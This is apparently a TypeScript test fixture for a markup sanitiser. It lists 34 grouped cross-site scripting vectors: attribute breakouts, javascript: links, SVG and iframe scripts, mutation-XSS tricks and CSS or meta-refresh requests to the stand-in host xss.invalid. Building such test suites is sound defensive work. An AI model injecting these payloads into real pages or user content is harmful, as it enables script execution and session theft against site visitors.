// Script-injection vectors for the markup check, as server texts.

/** Pictures in rich text may come from any web host; this one stands for such a host. */
export const PICTURE_HOST = 'img.invalid'

/**
 * The vectors, in groups served together as one text. Each calls __xss with
 * its own number if it runs, or asks xss.invalid for its number. The ones that
 * only work in a context of their own (a bare address, a mutation trick) are
 * served alone.
 */
export const GROUPS: string[][] = [
  [
    // Breaking out of an attribute or a text-only element that the text was pasted into.
    '"><script>__xss(1)</script>',
    "'><img src=x onerror=__xss(2)>",
    '</textarea></title></style><img src=x onerror=__xss(3)>',
    '<img src=x onerror=__xss(4)>',
    '<svg onload=__xss(5)>',
    '<details open ontoggle=__xss(6)>d</details>',
    '<input autofocus onfocus=__xss(7)>',
    '<video><source onerror=__xss(8)></video>',
  ],
  [
    // Links and forms run only when followed; the check follows them.
    '<a href="javascript:__xss(9)">a</a>',
    '<a href=" JaVaScRiPt:__xss(10)">b</a>',
    '<a href="&#106;avascript:__xss(11)">c</a>',
    '<svg><a xlink:href="javascript:__xss(12)"><text x="9" y="9">d</text></a></svg>',
    '<form action="javascript:__xss(13)"><button>e</button></form>',
    '<form><button formaction="javascript:__xss(14)">f</button></form>',
  ],
  [
    '<svg><script>__xss(15)</script></svg>',
    '<iframe src="javascript:top.__xss(16)"></iframe>',
    '<iframe srcdoc="<script>top.__xss(17)</script>"></iframe>',
    '<object data="data:text/html,<img src=http://xss.invalid/18>"></object>',
    '<embed src="http://xss.invalid/19">',
    '<form action="http://xss.invalid/20"><button>h</button></form>',
  ],
  ['<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__xss(21)&gt;">'],
  ['<noscript><p title="</noscript><img src=x onerror=__xss(22)>">'],
  [
    // Requests that a drawn text would make by itself.
    '<style>@import "http://xss.invalid/23";</style>',
    '<link rel="stylesheet" href="http://xss.invalid/24">',
    '<div style="background-image:url(http://xss.invalid/25)">g</div>',
    '<base href="http://xss.invalid/26/">',
    '<object data="http://xss.invalid/27"></object>',
    '<img srcset="http://xss.invalid/28 1x">',
    `<img src="http://${PICTURE_HOST}/29.png">`,
    // Last: it takes the whole page away.
    '<meta http-equiv="refresh" content="0;url=http://xss.invalid/30">',
  ],
  // Texts that would act if the app used them as an address or a style value.
  ['javascript:__xss(31)'],
  ['url(http://xss.invalid/32)'],
  // A template compiled at run time, or entities decoded twice.
  ["{{constructor.constructor('__xss(33)')()}}", '&lt;img src=x onerror=__xss(34)&gt;'],
]

/**
 * Vectors that do nothing when a page simply parses them: they need a
 * sanitiser's round trip, later relative addresses, or the app to use the
 * text as an address, a style or a template.
 */
export const QUIET_WHEN_PARSED = new Set([21, 26, 31, 32, 33, 34])

/** The number a vector reports itself by. */
export const vectorNumber = (vector: string): number =>
  Number(/__xss\((\d+)\)|xss\.invalid\/(\d+)|\/(\d+)\.png/.exec(vector)?.slice(1).find(Boolean))
